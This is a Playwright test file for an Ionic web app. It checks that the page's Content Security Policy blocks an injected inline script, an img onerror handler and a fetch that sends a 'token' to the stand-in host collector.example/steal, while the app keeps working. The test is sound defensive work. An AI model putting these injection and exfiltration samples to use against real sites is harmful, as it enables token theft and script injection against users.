// The built page carries a Content Security Policy: a script, an event handler or a request that
// someone slips into a page is refused by it, while the app itself runs as before (every other
// journey fails on a refusal of what the app loads).
import { activePage, expect, logIn, test, workers } from './app';

test.use({ expectedRefusals: /./ });

test('an inline script, an event handler and a request slipped into a page are refused', async ({
  page,
  refusedByPolicy,
}) => {
  const served = await page.request.get('/');
  const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(
    await served.text(),
  )?.[1];
  expect(policy).toContain("script-src 'self';");
  // The page itself needs no inline script or handler attribute (a stylesheet loader, say).
  expect(await served.text()).not.toMatch(/<script(?![^>]*\ssrc=)[^>]*>|\son[a-z]+=/i);

  await logIn(page, workers.daan);
  await expect(activePage(page).getByRole('button', { name: 'MIJN PROJECTEN' })).toBeVisible();
  const outcome = await page.evaluate(async () => {
    const seen: string[] = [];
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(event.effectiveDirective),
    );
    const marks = globalThis as unknown as Record<string, boolean>;
    const shown = document.querySelector('ion-router-outlet > .ion-page:not(.ion-page-hidden)')!;

    const script = document.createElement('script');
    script.textContent = 'window.scriptRan = true;';
    shown.append(script);

    const holder = document.createElement('div');
    holder.innerHTML = '<img alt="" src="data:," onerror="window.handlerRan = true">';
    shown.append(holder);

    const sent = await fetch('https://collector.example/steal?what=token').then(
      () => 'sent',
      () => 'refused',
    );
    // The refusals are reported as events, each in a task of its own.
    for (let turn = 0; turn < 100 && seen.length < 3; turn++)
      await new Promise((resolve) => setTimeout(resolve, 20));
    return {
      scriptRan: marks['scriptRan'] === true,
      handlerRan: marks['handlerRan'] === true,
      sent,
      seen,
    };
  });

  expect(outcome).toMatchObject({ scriptRan: false, handlerRan: false, sent: 'refused' });
  // Chromium's console says each refusal.
  const said = () => refusedByPolicy.join('\n');
  await expect.poll(said).toContain('Executing inline script violates');
  await expect.poll(said).toContain('Executing inline event handler violates');
  await expect.poll(said).toContain("Connecting to 'https://collector.example/steal");
  expect(outcome.seen).toEqual(
    expect.arrayContaining(['script-src-elem', 'script-src-attr', 'connect-src']),
  );
  // The app goes on as before.
  await activePage(page).getByRole('button', { name: 'MIJN PROJECTEN' }).click();
  await expect(activePage(page).locator('ion-title')).toHaveText('Nieuwe projecten');
});
